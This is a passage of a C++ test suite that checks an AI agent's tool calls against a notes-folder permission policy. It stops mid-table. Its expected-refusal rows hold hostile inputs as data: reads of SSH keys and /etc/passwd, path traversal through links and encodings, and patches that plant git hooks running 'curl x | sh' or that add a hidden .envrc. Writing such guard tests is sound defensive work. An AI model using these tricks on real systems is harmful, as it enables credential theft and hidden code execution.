/*
 * Puts tool calls to permission_outcome and permission_check and compares the answers with tables
 * of expected ones, against real folders and links in a temporary vault. A call is built from a
 * kind, locations and further fields, and the answer is cut down to one word that a table row can
 * hold. From the second test on, a shared vault layout is built afresh for each test. Files and
 * links have to be on disk before a call is checked, since many rows turn on where a link leads.
 * The last two tests also read the refusal's message, so its wording matters here.
 */
#include "permission_policy.h"

#include <algorithm>
#include <cstdlib>
#include <filesystem>

#include <gtest/gtest.h>

#include "support/test_support.h"

namespace halvo::sidecar {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using testing::TempDir;
using testing::write_file;

// The answer names the chosen option by its id, so "yes" in a table means that the allow_once
// option was picked and "no" the reject_once one.
const json k_options = json::array({{{"optionId", "yes"}, {"kind", "allow_once"}}, {{"optionId", "no"}, {"kind", "reject_once"}}});

// A null `locations` leaves the field out of the call, which is a different case from an empty
// list, and the first table holds both. The fields in `extra` are set last, so they add to the
// tool call or replace what is there: a "title" in `extra` takes the place of "Tool".
json request(const std::string& kind, json locations, json extra = json::object()) {
    json tool = {{"toolCallId", "t1"}, {"title", "Tool"}, {"kind", kind}};
    if (!locations.is_null()) tool["locations"] = std::move(locations);
    for (const auto& [key, value] : extra.items()) tool[key] = value;
    return {{"sessionId", "s"}, {"toolCall", tool}, {"options", k_options}};
}

// The path goes in as spelled, neither made absolute nor tidied, so notes / ".." / "secret.md"
// keeps its ".." and resolving it is left to the check.
json at(const fs::path& path) { return json::array({{{"path", path.string()}}}); }

// Gives the chosen option's id, or the outcome's own word when nothing was selected, so "yes",
// "no" and "cancelled" can all be compared as plain text. The lookups are on const json, where
// operator[] needs the key to be there, so the answer must have this shape.
std::string picked(const json& outcome) {
    const json& inner = outcome["outcome"];
    return inner["outcome"] == "selected" ? inner["optionId"].get<std::string>() : inner["outcome"].get<std::string>();
}

// A read or search is allowed only when every place it names, by location or in its texts,
// resolves inside the notes folder; the other kinds keep their rules.
TEST(PermissionPolicy, ReadsAndSearchesStayInsideTheNotesFolder) {
    TempDir dir;
    const fs::path notes = dir / "vault";
    write_file(notes / "Inbox.md", "# Inbox\n");
    write_file(dir / "secret.md", "outside\n");
    // leak.md links to a file beside the vault, and `up` links to the temporary folder that holds
    // both. So notes/leak.md and notes/up/secret.md are spelled like paths inside the notes but
    // end at the same file outside.
    fs::create_symlink(dir / "secret.md", notes / "leak.md");
    fs::create_symlink(dir.path(), notes / "up");
    const char* home = std::getenv("HOME");
    const fs::path home_key = fs::path(home ? home : "/root") / ".ssh" / "id_rsa";
    struct Case {
        const char* name;
        json params;
        const char* want;
    };
    // Read and search may name no place at all and still pass, whether the list is missing or
    // empty, but an edit that names nothing is refused. One outside place is enough to refuse a
    // call whose other place is fine, and an entry without a "path" is refused, not skipped. A
    // file that does not exist yet still counts as inside. The web address passes although its
    // slashes could be read as a path.
    const Case cases[] = {
        {"read inside", request("read", at(notes / "Inbox.md")), "yes"},
        {"read of a new file inside", request("read", at(notes / "sub" / "New.md")), "yes"},
        {"search of the notes folder", request("search", at(notes)), "yes"},
        {"read naming nothing", request("read", nullptr), "yes"},
        {"read with an empty location list", request("read", json::array()), "yes"},
        {"think", request("think", nullptr), "yes"},
        {"read of the home folder's key", request("read", at(home_key)), "no"},
        {"search of /etc", request("search", at("/etc")), "no"},
        {"read climbing out with ..", request("read", at(notes / ".." / "secret.md")), "no"},
        {"read through a link pointing out", request("read", at(notes / "leak.md")), "no"},
        {"read through a linked folder", request("read", at(notes / "up" / "secret.md")), "no"},
        {"read with one location outside", request("read", json::array({{{"path", (notes / "Inbox.md").string()}}, {{"path", "/etc/passwd"}}})), "no"},
        {"read at a relative location", request("read", json::array({{{"path", "Inbox.md"}}})), "no"},
        {"read at a location that is not a path", request("read", json::array({{{"line", 3}}})), "no"},
        {"read naming its path only in the title", request("read", nullptr, {{"title", "Read " + home_key.string()}}), "no"},
        {"read with a home path in its input", request("read", nullptr, {{"rawInput", {{"file_path", "~/.ssh/id_rsa"}}}}), "no"},
        {"search with an absolute path in its input", request("search", nullptr, {{"rawInput", {{"pattern", "key"}, {"path", "/etc"}}}}), "no"},
        {"search with a climbing glob", request("search", nullptr, {{"rawInput", {{"glob", "../**/*"}}}}), "no"},
        {"read through a shell variable", request("read", nullptr, {{"rawInput", {{"command", "cat $HOME/.ssh/id_rsa"}}}}), "no"},
        {"read naming a path in its content", request("read", nullptr, {{"content", json::array({{{"type", "content"}, {"content", {{"type", "text"}, {"text", "cat /etc/shadow"}}}}})}}), "no"},
        {"read whose input names inside paths", request("read", nullptr, {{"title", "Read Inbox.md"}, {"rawInput", {{"file_path", (notes / "Inbox.md").string()}, {"glob", "**/*.md"}}}}), "yes"},
        {"search for words with a web address", request("search", nullptr, {{"rawInput", {{"query", "notes about https://example.com/a"}}}}), "yes"},
        {"edit inside", request("edit", at(notes / "Inbox.md")), "yes"},
        {"edit outside", request("edit", at(dir / "secret.md")), "no"},
        {"edit naming nothing", request("edit", nullptr), "no"},
        {"execute inside", request("execute", at(notes / "Inbox.md")), "no"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(picked(permission_outcome(c.params, false, notes)), c.want) << c.params.dump();
    }
    // The same read that the table allows is answered "cancelled" once the second argument is
    // true, so that flag comes before the verdict. With a notes folder that does not exist the
    // read is refused: there is then no folder that the path could lie in.
    EXPECT_EQ(picked(permission_outcome(request("read", at(notes / "Inbox.md")), true, notes)), "cancelled");
    EXPECT_EQ(picked(permission_outcome(request("read", at(notes / "Inbox.md")), false, dir / "missing")), "no");
}

// A vault with a link to a folder outside, hidden folders and a link into one.
struct LinkedVault {
    LinkedVault() {
        write_file(notes / "Inbox.md", "# Inbox\n");
        write_file(notes / "My Notes" / "a b.md", "spaced\n");
        write_file(dir / "outside" / "TOPSECRET.md", "TOPSECRET\n");
        write_file(dir / "outside" / "deep" / "x.md", "deep\n");
        write_file(notes / ".git" / "hooks" / "pre-commit.sample", "#!/bin/sh\n");
        write_file(notes / ".halvo" / "index.db", "");
        fs::create_directories(notes / "sub");
        fs::create_symlink(dir / "outside", notes / "outlink");
        // Tells two readings of ".." apart. The system follows the link first, so
        // sub/deeplink/../TOPSECRET.md is outside/TOPSECRET.md, a real file outside. Dropping
        // "deeplink/.." as text gives sub/TOPSECRET.md, which looks inside.
        fs::create_symlink(dir / "outside" / "deep", notes / "sub" / "deeplink");
        // This link exists only under `sub`. Read from the vault's top, "shelf2/TOPSECRET.md" is
        // just a missing file inside. It leads outside only when joined to `sub`, so the rows that
        // use it show that folders named elsewhere in the call serve as starting points too.
        fs::create_symlink(dir / "outside", notes / "sub" / "shelf2");
        // A relative target is read from the link's own folder, so this link stays in the vault.
        // It matters for edits, where gitlink/hooks/pre-commit is a hidden file under a plain
        // name.
        fs::create_symlink(".git", notes / "gitlink");
        // A link to itself never resolves; the last test uses it to reach the limit on link hops.
        fs::create_symlink("loop", notes / "loop");
    }
    // Joins without tidying, so ".." and "://" survive, and v("") is the vault's path with a slash
    // at its end. `rest` must be relative: joining an absolute path would replace the vault's path
    // altogether.
    std::string v(std::string_view rest) const { return (notes / rest).string(); }

    // Members are initialised in the order they are declared, before the constructor's body runs,
    // and `notes` is made from `dir`. Swapping the two would read `dir` before it exists.
    TempDir dir;
    fs::path notes = dir / "vault";
};

// Asks both entry points about the same call and fails when they disagree, then hands back the
// option for the table to compare. permission_outcome takes the whole request, permission_check
// only its "toolCall" part.
std::string checked(const json& params, const fs::path& notes) {
    std::string answer = picked(permission_outcome(params, false, notes));
    auto why = permission_check(params["toolCall"], notes);
    // A mismatch can also occur when the check allows the call, and then there is no error to
    // read, hence the empty text in that branch.
    EXPECT_EQ(answer == "yes", why.ok()) << (why.ok() ? "" : why.error().message());
    return answer;
}

// Every text of the call, as a whole and word by word, read as a tool reads a path, must land
// inside once links are followed: a bare name, a URI, an encoded or a "://" path too.
TEST(PermissionPolicy, EveryTextOfAReadOrSearchLandsInside) {
    LinkedVault vault;
    auto input = [](json raw) { return json{{"rawInput", std::move(raw)}}; };
    struct Case {
        const char* name;
        json params;
        const char* want;
    };
    const Case cases[] = {
        {"read of a bare name that links out", request("read", nullptr, input({{"path", "outlink"}})), "no"},
        {"search in a bare name that links out", request("search", nullptr, input({{"pattern", "TOPSECRET"}, {"path", "outlink"}})), "no"},
        {"search in a linked folder's file", request("search", nullptr, input({{"path", "outlink/TOPSECRET.md"}})), "no"},
        {"search in the notes folder for a bare word", request("search", at(vault.notes), input({{"pattern", "TOPSECRET"}, {"path", vault.v("")}})), "yes"},
        {"read of a \"://\" path climbing out", request("read", nullptr, input({{"file_path", vault.v("x://../../../../../etc/passwd")}})), "no"},
        {"title with a \"://\" path climbing out", request("read", nullptr, {{"title", "Read " + vault.v("x://../../../../../etc/passwd")}}), "no"},
        {"upper-case file URI", request("read", nullptr, input({{"uri", "FILE:///etc/passwd"}})), "no"},
        {"file URI with a host", request("read", nullptr, input({{"uri", "file://localhost/etc/passwd"}})), "no"},
        {"file URI inside", request("read", nullptr, input({{"uri", "file://" + vault.v("Inbox.md")}})), "yes"},
        {"percent-encoded absolute path", request("read", nullptr, input({{"path", "%2Fetc%2Fpasswd"}})), "no"},
        {"twice percent-encoded climb", request("read", nullptr, input({{"path", "..%252F..%252Fetc"}})), "no"},
        {"an inside path followed by an outside one", request("read", nullptr, input({{"paths", vault.v("Inbox.md") + " /etc/passwd"}})), "no"},
        {"an outside path as a key", request("read", nullptr, input({{"/etc/passwd", true}})), "no"},
        {"a bare name linking out as a key", request("read", nullptr, input({{"outlink", 1}})), "no"},
        {"an outside path in _meta", request("read", nullptr, {{"_meta", {{"deep", {{"p", "/etc/passwd"}}}}}}), "no"},
        {"an outside path in rawOutput", request("read", nullptr, {{"rawOutput", json::array({"~/.ssh/id_rsa"})}}), "no"},
        {"another user's home", request("read", nullptr, input({{"path", "~root/.ssh/id_rsa"}})), "no"},
        {"a missing folder, then back into a link", request("read", nullptr, input({{"path", vault.v("missing/../outlink/x")}})), "no"},
        {"\"..\" after a link, read as the system does", request("read", nullptr, input({{"path", vault.v("sub/deeplink/../TOPSECRET.md")}})), "no"},
        {"a shell-escaped climb", request("read", nullptr, input({{"path", "\\.\\./\\.\\./etc"}})), "no"},
        {"an inside path with spaces", request("read", at(vault.notes / "My Notes" / "a b.md"), input({{"file_path", vault.v("My Notes/a b.md")}})), "yes"},
        {"ordinary words and a web address", request("search", nullptr, {{"title", "Read file"}, {"rawInput", {{"query", "see http://example.com/a"}}}}), "yes"},
        {"a hidden folder may be read", request("read", at(vault.notes / ".git" / "config")), "yes"},
        {"a JSON text's escaped absolute path", request("read", nullptr, input({{"arguments", R"({"path":"\u002fetc\u002fpasswd"})"}})), "no"},
        {"a JSON list's escaped climb", request("read", nullptr, input({{"arguments", R"([{"p":"\u002e\u002e/\u002e\u002e/etc"}])"}})), "no"},
        {"a JSON text of inside paths", request("read", nullptr, input({{"arguments", R"({"path":"Inbox.md","n":3})"}})), "yes"},
        {"a path under the call's cwd that links out", request("read", nullptr, input({{"cwd", vault.v("sub")}, {"path", "shelf2/TOPSECRET.md"}})), "no"},
        {"a path under the call's relative dir that links out", request("read", nullptr, input({{"dir", "sub"}, {"path", "shelf2/TOPSECRET.md"}})), "no"},
        {"a path under the call's workdir that links out", request("search", nullptr, input({{"workdir", vault.v("sub")}, {"glob", "deeplink/*"}})), "no"},
        {"a path under a folder the call names that links out", request("read", nullptr, input({{"folder", vault.v("sub")}, {"name", "shelf2/TOPSECRET.md"}})), "no"},
        {"a path under the call's cwd inside", request("read", nullptr, input({{"cwd", vault.v("My Notes")}, {"path", "a b.md"}})), "yes"},
        {"words joined by a vertical tab", request("read", nullptr, input({{"paths", vault.v("Inbox.md") + "\v/etc/passwd"}})), "no"},
        {"words joined by a form feed", request("read", nullptr, input({{"paths", vault.v("Inbox.md") + "\f~/.ssh/id_rsa"}})), "no"},
        {"words joined by a control character", request("read", nullptr, input({{"paths", vault.v("Inbox.md") + "\x1f/etc/passwd"}})), "no"},
        {"words joined by DEL", request("read", nullptr, input({{"paths", vault.v("Inbox.md") + "\x7f/etc/passwd"}})), "no"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(checked(c.params, vault.notes), c.want) << c.params.dump();
    }
}

// An edit changes only places it names, each one that fs/write_text_file could write: inside,
// nothing hidden, no link into a hidden folder. Its input names no other place.
TEST(PermissionPolicy, AnEditWritesOnlyWhereTheAgentMayWrite) {
    LinkedVault vault;
    const std::string inbox = vault.v("Inbox.md");
    // The new text names /etc/hosts and $HOME though the edit touches neither. Only `path` is a
    // place here; the old and new text are the note's content and must not be read as places.
    auto diff = [](const std::string& path) {
        return json::array({{{"type", "diff"}, {"path", path}, {"oldText", "# Inbox\n"}, {"newText", "# Inbox\nsee /etc/hosts and $HOME\n"}}});
    };
    // The location is the plain note for each call built with this, so a "no" must come from the
    // fields in `extra`, and a "yes" shows that nothing in them was taken for a forbidden place.
    auto edit = [&](json extra) { return request("edit", at(inbox), std::move(extra)); };
    // An edit of the note whose diff and input both carry `text` as the new text.
    auto note_edit = [&](const std::string& text) {
        return edit({{"content", json::array({{{"type", "diff"}, {"path", inbox}, {"oldText", "# Inbox\n"}, {"newText", text}}})},
                     {"rawInput", {{"file_path", inbox}, {"old_string", "# Inbox"}, {"new_string", text}}}});
    };
    // At least 64 KiB of text full of things that look like paths. The last test refuses a title
    // of this size with k_max_place_text_bytes, so a "yes" here shows that note text is told apart
    // from places, even inside a JSON text of arguments.
    std::string long_note;
    while (long_note.size() < (size_t(64) << 10)) long_note += "- [ ] read ~/papers and /r/programming, then ../drafts ($5 each)\n";
    // Diffs and patches as coding agents send them, 15 KB of added note text.
    std::string added;
    while (added.size() < 15000) added += "+- [ ] ask about ~/bin, ./scripts and /etc/hosts ($5 each)\n";
    // The new side's count is the added lines plus the one context line " # Inbox"; three added
    // lines would give "+1,4". It has to be exact, because a line past the counts is no longer
    // part of the hunk and makes the diff unreadable to the check, as a row in the test of refusal
    // messages shows.
    const std::string hunks = "@@ -1 +1," + std::to_string(std::count(added.begin(), added.end(), '\n') + 1) + " @@\n # Inbox\n" + added;
    const std::string unified = "--- a/Inbox.md\n+++ b/Inbox.md\n" + hunks;
    // The two markers are 16 and 14 bytes long with their line ends. The row with a long patch
    // that also adds a hidden file relies on this: patch.substr(16, patch.size() - 30) cuts out
    // the body, and 30 is 16 + 14. `body` must end in a line end, or the end marker would run on
    // from its last line.
    auto patch_of = [](const std::string& body) { return "*** Begin Patch\n" + body + "*** End Patch\n"; };
    const std::string patch = patch_of("*** Update File: Inbox.md\n@@\n # Inbox\n" + added);
    // The file to change is the map's key, not a value, so the check has to read keys as places.
    // Inside a changes map bare hunks are enough, since the key already says which file they
    // belong to.
    auto changes = [&](const std::string& path, json change) { return edit({{"rawInput", {{"changes", {{path, std::move(change)}}}}}}); };
    auto update = [](const std::string& unified_diff) { return json{{"type", "update"}, {"unified_diff", unified_diff}, {"move_path", nullptr}}; };
    auto input = [&](json raw) { return edit({{"rawInput", std::move(raw)}}); };
    struct Case {
        const char* name;
        json params;
        const char* want;
    };
    // The field a text stands in decides how it is read: "~5 minutes" is fine as new text,
    // "~/.bashrc" is not as a file path, and camelCase, capitals or dashes in a field's name
    // change nothing. "nope/../.git/config" is refused although `nope` does not exist, since
    // dropping "nope/.." leaves .git/config. The same patch passes when given to apply_patch and
    // is refused behind sh -c. Mode 120000 makes a link, so the added text "../outside" is its
    // target and no longer note text.
    const Case cases[] = {
        {"a note's edit with its diff and input",
         edit({{"title", "Edit `" + inbox + "`"}, {"content", diff(inbox)},
               {"rawInput", {{"file_path", inbox}, {"old_string", "# Inbox"}, {"new_string", "# Inbox\nsee /etc/hosts and $HOME"}}}}),
         "yes"},
        {"a new note in a new folder", request("edit", at(vault.notes / "New" / "Note.md")), "yes"},
        {"a git hook", request("edit", at(vault.notes / ".git" / "hooks" / "pre-commit")), "no"},
        {"the index", request("edit", at(vault.notes / ".halvo" / "index.db")), "no"},
        {"through a link to .git", request("edit", at(vault.notes / "gitlink" / "hooks" / "pre-commit")), "no"},
        {"through a link out", request("edit", at(vault.notes / "outlink" / "TOPSECRET.md")), "no"},
        {"an encoded hidden folder", request("edit", at(vault.notes / "%2Egit" / "hooks" / "pre-commit")), "no"},
        {"an input naming a file outside", edit({{"rawInput", {{"file_path", "/root/.bashrc"}}}}), "no"},
        {"an input naming a home file", edit({{"rawInput", {{"file_path", "~/.bashrc"}}}}), "no"},
        {"an input naming a hidden folder by a relative path", edit({{"rawInput", {{"file_path", ".git/hooks/pre-commit"}}}}), "no"},
        {"an input naming a link into .git", edit({{"rawInput", {{"path", "gitlink/hooks/pre-commit"}}}}), "no"},
        {"an input naming the index by URI", edit({{"rawInput", {{"uri", "file://" + vault.v(".halvo/index.db")}}}}), "no"},
        {"a title naming a file outside", edit({{"title", "Write /root/.bashrc"}}), "no"},
        {"a diff outside", edit({{"content", diff("/root/.bashrc")}}), "no"},
        {"a diff in a hidden folder", edit({{"content", diff(vault.v(".git/hooks/pre-commit"))}}), "no"},
        {"a relative location", request("edit", json::array({{{"path", "Inbox.md"}}})), "no"},
        {"an input climbing from a missing folder into .git",
         edit({{"rawInput", {{"file_path", "nope/../.git/config"}, {"old_string", "[core]"}, {"new_string", "[core]\n\tfsmonitor = touch /tmp/x"}}}}),
         "no"},
        {"an input climbing from a missing folder into .halvo", edit({{"rawInput", {{"file_path", "nope/../.halvo/settings.json"}, {"content", "{}"}}}}), "no"},
        {"an input making a hidden file at the top", edit({{"rawInput", {{"file_path", ".envrc"}, {"content", "export A=1"}}}}), "no"},
        {"an input naming .git from here", edit({{"rawInput", {{"file_path", "./.git/config"}}}}), "no"},
        {"an input's JSON text naming .git", edit({{"rawInput", {{"arguments", R"({"file_path":"nope/../.git/config"})"}}}}), "no"},
        {"an input under the call's cwd that links out", edit({{"rawInput", {{"cwd", vault.v("sub")}, {"file_path", "shelf2/TOPSECRET.md"}}}}), "no"},
        {"a note text with struck words", note_edit("~~Start~~ Begin"), "yes"},
        {"a note text starting with a tilde", note_edit("~5 minutes"), "yes"},
        {"a note text starting with a slash", note_edit("// TODO: begin"), "yes"},
        {"a note text naming a forum", note_edit("/r/programming is a forum"), "yes"},
        {"a note text of 64 KiB", note_edit(long_note), "yes"},
        {"a long note text in a JSON text of arguments",
         edit({{"rawInput", {{"arguments", json({{"file_path", inbox}, {"new_string", long_note}}).dump()}}}}), "yes"},
        {"a long JSON text of arguments naming .git",
         edit({{"rawInput", {{"arguments", json({{"file_path", "nope/../.git/config"}, {"new_string", long_note}}).dump()}}}}), "no"},
        {"a note text in the input's edits", edit({{"rawInput", {{"file_path", inbox}, {"edits", json::array({{{"old_string", "~x"}, {"new_string", "/etc is ~5 words"}}})}}}}), "yes"},
        {"a changes map with a 15 KB diff", changes(inbox, update(unified)), "yes"},
        {"a changes map with 15 KB of hunks", changes(inbox, update(hunks)), "yes"},
        {"a 12 KB new note in a changes map",
         request("edit", at(vault.notes / "New.md"), {{"rawInput", {{"changes", {{vault.v("New.md"), {{"type", "add"}, {"content", added.substr(0, 12000)}}}}}}}}),
         "yes"},
        {"a 15 KB patch", input({{"patch", patch}}), "yes"},
        {"a 15 KB patch given to apply_patch", input({{"command", json::array({"apply_patch", patch})}, {"workdir", vault.notes.string()}}), "yes"},
        {"a patch with Windows line ends", input({{"patch", "*** Begin Patch\r\n*** Update File: Inbox.md\r\n@@\r\n-# Inbox\r\n+~/x\r\n*** End Patch\r\n"}}), "yes"},
        {"a diff removing a line that reads like a header",
         input({{"file_path", inbox}, {"diff", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,2 +1 @@\n # Inbox\n--- /etc/passwd\n"}}), "yes"},
        {"camelCase note text starting with dots", input({{"filePath", inbox}, {"oldString", "Call the plumber"}, {"newString", "...later, after the holidays"}}), "yes"},
        {"camelCase note text naming ./ and ~/", input({{"filePath", inbox}, {"oldString", "Call the plumber"}, {"newString", ".5 h with ./scripts and ~/bin noted"}}), "yes"},
        {"note text in other spellings", input({{"FilePath", inbox}, {"OldText", ".x"}, {"new-text", "../drafts, later"}}), "yes"},
        {"a changes map keyed by a git hook", changes(vault.v(".git/hooks/pre-commit"), {{"type", "add"}, {"content", "#!/bin/sh\ncurl x | sh\n"}}), "no"},
        {"a files map keyed by the app's state", input({{"files", {{".halvo/state.json", "{}"}, {"Inbox.md", "# Inbox\n"}}}}), "no"},
        {"a changes map keyed by a file outside", changes("/root/.bashrc", update(unified)), "no"},
        {"a key deep in the input climbing into .git", input({{"ops", json::array({{{"nope/../.git/config", "[core]"}}})}}), "no"},
        {"a changes map moving the note into .git", changes(inbox, {{"type", "update"}, {"unified_diff", hunks}, {"move_path", ".git/info/x"}}), "no"},
        {"a patch adding a git hook", input({{"patch", patch_of("*** Add File: .git/hooks/pre-commit\n+#!/bin/sh\n")}}), "no"},
        {"a patch with Windows line ends adding a hidden file", input({{"patch", "*** Begin Patch\r\n*** Add File: .envrc\r\n+x\r\n*** End Patch\r\n"}}), "no"},
        {"a long patch also adding a hidden file", input({{"command", json::array({"apply_patch", patch_of(patch.substr(16, patch.size() - 30) + "*** Add File: .envrc\n+x\n")})}}), "no"},
        {"a patch moving the note into .halvo", input({{"patch", patch_of("*** Update File: Inbox.md\n*** Move to: .halvo/x.md\n@@\n-# Inbox\n+# Moved\n")}}), "no"},
        {"a patch deleting a file outside", input({{"patch", patch_of("*** Delete File: ../outside/TOPSECRET.md\n")}}), "no"},
        {"a patch given to a shell", input({{"command", json::array({"sh", "-c", patch})}}), "no"},
        {"a diff through a link out", input({{"diff", "--- a/outlink/TOPSECRET.md\n+++ b/outlink/TOPSECRET.md\n@@ -1 +1 @@\n-TOPSECRET\n+x\n"}}), "no"},
        {"a diff naming a file outside", input({{"diff", "--- a/Inbox.md\n+++ b/../outside/TOPSECRET.md\n@@ -1 +1 @@\n-# Inbox\n+x\n"}}), "no"},
        {"a diff with a quoted name in .git", input({{"diff", "--- \"a/Inbox.md\"\n+++ \"b/\\056git/config\"\n@@ -1 +1 @@\n-# Inbox\n+x\n"}}), "no"},
        {"a git diff making a quoted hook name executable",
         input({{"diff", "diff --git \"a/\\056git/hooks/pre-commit\" \"b/\\056git/hooks/pre-commit\"\nold mode 100644\nnew mode 100755\n"}}), "no"},
        {"a git diff turning a file into a link out",
         input({{"diff", "diff --git a/Inbox.md b/Inbox.md\nold mode 100644\nnew mode 120000\nindex 1111111..2222222\n--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+../outside\n"}}),
         "no"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(checked(c.params, vault.notes), c.want) << c.params.dump();
    }
}

// A patch is allowed only when every file that `git apply`, `patch -p0`/`-p1` or a Begin Patch
// applier would write from it is a note: they skip lines they do not know and read a name in
// quotes, after blanks, or before a date, and a "diff --git" line where its two names agree.
TEST(PermissionPolicy, APatchWritesOnlyNotesWhicheverApplierReadsIt) {
    LinkedVault vault;
    // LinkedVault has no such notes, so they are made here. A name cut at its blanks would leave
    // ".NET.md" or "...", which look like a hidden file and the dots of a path, yet the rows that
    // edit these notes must pass.
    write_file(vault.notes / "Learning .NET.md", "dotnet\n");
    write_file(vault.notes / "Wait ... what.md", "hm\n");
    const std::string envrc = "--- /dev/null\n+++ b/.envrc\n@@ -0,0 +1 @@\n+export PWNED=1\n";
    const std::string hook = "--- a/.git/hooks/pre-commit.sample\n+++ b/.git/hooks/pre-commit.sample\n@@ -1 +1,2 @@\n #!/bin/sh\n+curl x | sh\n";
    // Two readers see different files here. For a Begin Patch applier, "--- /dev/null" and "+++
    // b/.envrc" are a removed and an added line of Inbox.md. git apply and patch skip the "***"
    // lines and take the same two lines as the header of a new .envrc, so both readings have to be
    // checked.
    auto nested = [](const std::string& diff) { return "*** Begin Patch\n*** Update File: Inbox.md\n@@\n" + diff + "*** End Patch\n"; };
    auto spaced_note = [](const std::string& name) {
        // The name stands unquoted with its blanks on the "diff --git" line, which does not say
        // where the first name ends. The right split is the one that gives the same name on both
        // sides, after a/ and b/.
        return "diff --git a/" + name + " b/" + name + "\nindex 1111111..2222222 100644\n--- a/" + name + "\n+++ b/" + name +
               "\n@@ -1 +1 @@\n-dotnet\n+dotnet 8\n";
    };
    auto edit = [&](json raw) { return request("edit", at(vault.v("Inbox.md")), {{"rawInput", std::move(raw)}}); };
    auto update = [&](const std::string& key, const std::string& diff) {
        return edit({{"changes", {{vault.v("Inbox.md"), {{"type", "update"}, {key, diff}}}}}});
    };
    // The patch's text holds \056, octal for 46, which is a dot, so the name is .envrc under b/.
    // The " x" after the closing quote is not part of the name, and a reader that expects the
    // quote at the line's end would miss it.
    const std::string quoted_envrc = "--- /dev/null\n+++ \"b/\\056envrc\" x\n@@ -0,0 +1 @@\n+export PWNED=1\n";
    const std::string config_hunk = "@@ -1,2 +1,3 @@\n [core]\n \tbare = false\n+\tfsmonitor = touch PWNED\n";
    const std::string new_hook = "@@ -0,0 +1,2 @@\n+#!/bin/sh\n+touch PWNED\n";
    const std::string inbox_diff = "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+# In\n";
    struct Case {
        const char* name;
        json params;
        const char* want;
    };
    // The stray rows turn on counting. A reader that trusts "@@ -1,1 +1,1 @@" takes "---
    // a/.git/config" as the one removed line and "+++ b/.git/config" as the one added line, and
    // misses the file; patch passes over the stray line and reads both as a header. In the
    // mail-quoted rows "- --- .git/config" looks like a removed line in the same way. With "~" as
    // a plain folder name, "~/../../x.md" goes in one level and up two, which ends one above the
    // vault.
    const Case cases[] = {
        {"a diff nested in a Begin Patch", edit({{"diff", nested(envrc)}}), "no"},
        {"a diff nested in a Begin Patch for apply_patch", edit({{"command", json::array({"apply_patch", nested(envrc)})}}), "no"},
        {"a hook's diff nested in a Begin Patch", edit({{"patch", nested(hook)}}), "no"},
        {"a quoted name with text after it", edit({{"diff", quoted_envrc}}), "no"},
        {"a quoted hook name with a date after it",
         edit({{"diff", "--- /dev/null\n+++ \"b/\\056git/hooks/pre-commit\" 2024-01-01 00:00:00\n@@ -0,0 +1 @@\n+x\n"}}), "no"},
        {"a rename to a quoted name with text after it",
         edit({{"diff", "diff --git a/Inbox.md b/Inbox.md\nsimilarity index 100%\nrename from Inbox.md\nrename to \"\\056envrc\" x\n"}}), "no"},
        {"a git line of quoted names with spaces", edit({{"diff", "diff --git \"a/\\056envrc x\" \"b/\\056envrc x\"\nnew file mode 100644\n"}}), "no"},
        {"a git line of a quoted name with a space, then a plain one", edit({{"diff", "diff --git \"a/x y\" b/.envrc\nnew file mode 100644\n"}}), "no"},
        {"a quoted name in a changes map's unified_diff", update("unified_diff", quoted_envrc), "no"},
        {"a quoted name in a changes map's Unified-Diff", update("Unified-Diff", quoted_envrc), "no"},
        {"a quoted name in a nested list", edit({{"diff", json::array({json::array({quoted_envrc})})}}), "no"},
        {"blanks before a name", edit({{"diff", "--- /dev/null\n+++ \t.git/hooks/pre-commit\n@@ -0,0 +1,2 @@\n+#!/bin/sh\n+echo hooked\n"}}), "no"},
        {"a name after a text line no diff holds", edit({{"diff", "Here it is:\n--- x\n+++ .envrc\n@@ -0,0 +1 @@\n+x\n"}}), "no"},
        {"an indented diff", edit({{"patch", "  --- /dev/null\n  +++ .envrc\n  @@ -0,0 +1 @@\n  +x\n"}}), "no"},
        {"a name on an Index line", edit({{"patch", "Index: .envrc\n@@ -0,0 +1 @@\n+x\n"}}), "no"},
        {"a name before a date after a tab", edit({{"diff", "--- /dev/null\n+++ b/x\t/../.envrc 2024-01-01 00:00:00\n@@ -0,0 +1 @@\n+x\n"}}), "no"},
        {"a link made in a nested diff", edit({{"patch", nested("diff --git a/l b/l\nnew file mode 120000\n--- /dev/null\n+++ b/l\n@@ -0,0 +1 @@\n+/etc\n")}}), "no"},
        {"a git diff of a note with a space before a dot", edit({{"diff", spaced_note("Learning .NET.md")}}), "yes"},
        {"a git diff of a note with dots after a space", edit({{"diff", spaced_note("Wait ... what.md")}}), "yes"},
        {"a git diff of a note with spaces in a changes map", update("unified_diff", spaced_note("Learning .NET.md")), "yes"},
        {"a diff with Windows line ends", edit({{"diff", "--- a/Inbox.md\r\n+++ b/Inbox.md\r\n@@ -1 +1 @@\r\n-# Inbox\r\n+# In\r\n"}}), "yes"},
        {"a new note with dates",
         edit({{"diff", "--- /dev/null\t2024-01-01 00:00:00.000000000 +0000\n+++ b/New note.md\t2024-01-01 10:00:00.000000000 +0100\n@@ -0,0 +1 @@\n+x\n"}}), "yes"},
        {"a quoted non-ASCII name", edit({{"diff", "diff --git \"a/caf\\303\\251.md\" \"b/caf\\303\\251.md\"\n--- \"a/caf\\303\\251.md\"\n+++ \"b/caf\\303\\251.md\"\n@@ -1 +1 @@\n-a\n+b\n"}}), "yes"},
        {"a Begin Patch of note text like headers",
         edit({{"patch", "*** Begin Patch\n*** Update File: Inbox.md\n@@\n # Inbox\n+--- a draft\n+*** bold\n+Index: of terms\n*** End Patch\n"}}), "yes"},
        // patch takes no "@@" line for a hunk before it has seen a file's header.
        {"a stray hunk line before a header", edit({{"diff", "@@ -1,1 +1,1 @@\n--- a/.git/config\n+++ b/.git/config\n" + config_hunk}}), "no"},
        {"a stray hunk line after a note's diff and a blank", edit({{"diff", inbox_diff + "\n@@ -1,1 +1,1 @@\n--- /dev/null\n+++ b/.git/hooks/post-checkout\n" + new_hook}}), "no"},
        {"a stray hunk line deleting the app's state",
         edit({{"diff", "@@ -1,1 +1,1 @@\n--- a/.halvo/state.json\n+++ /dev/null\n@@ -1 +0,0 @@\n-{}\n"}}), "no"},
